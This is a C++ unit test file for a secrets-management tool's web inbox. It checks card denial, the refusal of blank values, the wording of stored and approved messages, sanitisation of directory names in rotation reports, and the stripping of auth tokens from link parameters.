    EXPECT_NE(r.body.find("<div class=err>you filed this card yourself, so it is answered only "
                          "from the full inbox"),
              std::string::npos)
        << body;
    EXPECT_EQ(fixture_->get_task(t.id)->status, db::TaskStatus::Pending) << body;
  }
  EXPECT_FALSE(fs::exists(project_ / ".env.local"));
  // From the full inbox the person declines it.
  auto r = post("/t/" + t.id, session_cookie(),
                "t=" + std::string(tokens_->session().view()) + "&action=deny");
  EXPECT_EQ(r.status, 303);
  EXPECT_EQ(fixture_->get_task(t.id)->status, db::TaskStatus::Denied);
}

TEST_F(Routes, ABlankPasteIsRefusedOnTheCardsPage) {
  db::Task t = card("t_0000aa", db::TaskKind::Secret);
  for (std::string body : std::vector<std::string>{"value=+++%20%09", "skip_check=1", "value="}) {
    auto r = post("/p/" + t.id, card_cookie(t), "t=" + card_token(t) + "&" + body);
    EXPECT_EQ(r.status, 200) << body;
    EXPECT_NE(r.body.find("<div class=err>empty value</div>"), std::string::npos) << body;
    // The form is shown again, ready for another try.
    EXPECT_NE(r.body.find("<input type=hidden name=t value=\"" + card_token(t) + "\">"),
              std::string::npos);
  }
  EXPECT_EQ(fixture_->get_task(t.id)->status, db::TaskStatus::Pending);
}

TEST(ActionMessages, StoredAndApprovedWording) {
  test::TempDir tmp;
  test::ScopedEnv home("HOME", tmp.path().string());
  fs::create_directories(tmp / "b");
  EXPECT_EQ(stored_message("OPENAI_API_KEY", fs::path("/p/app/.env.local"), std::nullopt),
            "Stored OPENAI_API_KEY and wrote it to /p/app/.env.local");
  EXPECT_EQ(stored_message("", std::nullopt, std::nullopt), "Stored  and wrote it to the stash");
  EXPECT_EQ(stored_message("K", fs::path("/p/.env"), tasks::RotationReport{}),
            "Stored K and wrote it to /p/.env");

  // A replacement counts the directories, then names each, as `answer`
  // does: those it reached, and those still holding the old value, why.
  const std::string no_grant =
      "no standing grant for this key here; it will ask on its next `need`";
  EXPECT_EQ(stored_message("K", fs::path("/p/.env"),
                           tasks::RotationReport{{(tmp / "a").string(), "/srv/w"},
                                                 {{(tmp / "b").string(), no_grant}}}),
            "Stored K and wrote it to /p/.env; also updated 2 other project(s); 1 project(s) STILL "
            "HOLD THE OLD VALUE (~/b) — fix before revoking it\nalso updated → ~/a\nalso "
            "updated → /srv/w\n! still holds the OLD value: ~/b — " +
                no_grant);
  EXPECT_EQ(stored_message("K", fs::path("/p/.env"),
                           tasks::RotationReport{{}, {{"/srv/x", "one"}, {"/srv/y", "two"}}}),
            "Stored K and wrote it to /p/.env; 2 project(s) STILL HOLD THE OLD VALUE (/srv/x, "
            "/srv/y) — fix before revoking it\n! still holds the OLD value: /srv/x — one\n! "
            "still holds the OLD value: /srv/y — two");
  // A name or reason never starts a line of its own, nor turns the text.
  EXPECT_EQ(stored_message("K", fs::path("/p/.env"),
                           tasks::RotationReport{{"/srv/a\n✓ Stored\u202e"}, {}}),
            "Stored K and wrote it to /p/.env; also updated 1 other project(s)\nalso updated → "
            "/srv/a✓ Stored");

  // A list too long for the address the message travels in is cut short,
  // and says how many it leaves out.
  tasks::RotationReport many;
  for (int i = 0; i < 400; ++i)
    many.updated.push_back(fmt::format("/srv/projects/directory-{:03}", i));
  std::string cut = stored_message("K", fs::path("/p/.env"), many);
  EXPECT_LE(cut.size(), 4000u);
  EXPECT_NE(cut.find("\nalso updated → /srv/projects/directory-000\n"), std::string::npos);
  size_t listed = 0;
  for (size_t at = 0; (at = cut.find("\nalso updated → ", at)) != std::string::npos; ++at)
    ++listed;
  ASSERT_GT(listed, 10u);
  ASSERT_LT(listed, 400u);
  EXPECT_TRUE(cut.ends_with(fmt::format("\n… and {} more not listed here", 400 - listed))) << cut;
  // Percent-encoded, the address after it stays inside the head the inbox reads.
  EXPECT_LT(sealed_location("/", cut, std::string(64, 'a')).size() + 4096, kMaxHead);

  // A check that could not run is said; one that passed goes unsaid.
  EXPECT_EQ(stored_message("K", fs::path("/p/.env"), std::nullopt,
                           validate::Liveness::unknown("could not resolve the provider")),
            "Stored K and wrote it to /p/.env; could not verify (could not resolve the provider); "
            "stored anyway");
  EXPECT_EQ(stored_message("K", fs::path("/p/.env"), std::nullopt, validate::Liveness::live()),
            "Stored K and wrote it to /p/.env");

  EXPECT_EQ(approved_message({}, {}), "Approved; injected nothing new");
  EXPECT_EQ(approved_message({"A", "B"}, {}), "Approved; injected A, B");
  EXPECT_EQ(approved_message({}, {"C", "D"}),
            "Approved; injected nothing new. C, D rejected by the provider at delivery — a Replace "
            "card is waiting");
  EXPECT_EQ(approved_message({}, {}, {}, {{"F", "you asked to rotate it"}}),
            "Approved; injected nothing new. F not delivered: you asked to rotate it — a Replace "
            "card is waiting");
  EXPECT_EQ(approved_message({"A"}, {}, {{"E@work", value::Fault::NotUtf8}}),
            fmt::format("Approved; injected A. Not delivered: the value stored for E@work cannot "
                        "be used: value is not valid UTF-8 text ({}); `bramblekey forget E "
                        "--identity work` removes it, and the key can then be stored again",
                        value::kRule));
}

TEST(LinkParams, StripAuthParamsKeepsTheRestUnchanged) {
  EXPECT_EQ(strip_auth_params(""), "");
  EXPECT_EQ(strip_auth_params("t=abc"), "");
  EXPECT_EQ(strip_auth_params("a=1&t=abc&b=%20+x&&t"), "a=1&b=%20+x");
  EXPECT_EQ(strip_auth_params("%74=1&tt=2&t%3D=3"), "tt=2&t%3D=3");
}

}  // namespace
}  // namespace bramblekey::cli::cmd::inbox
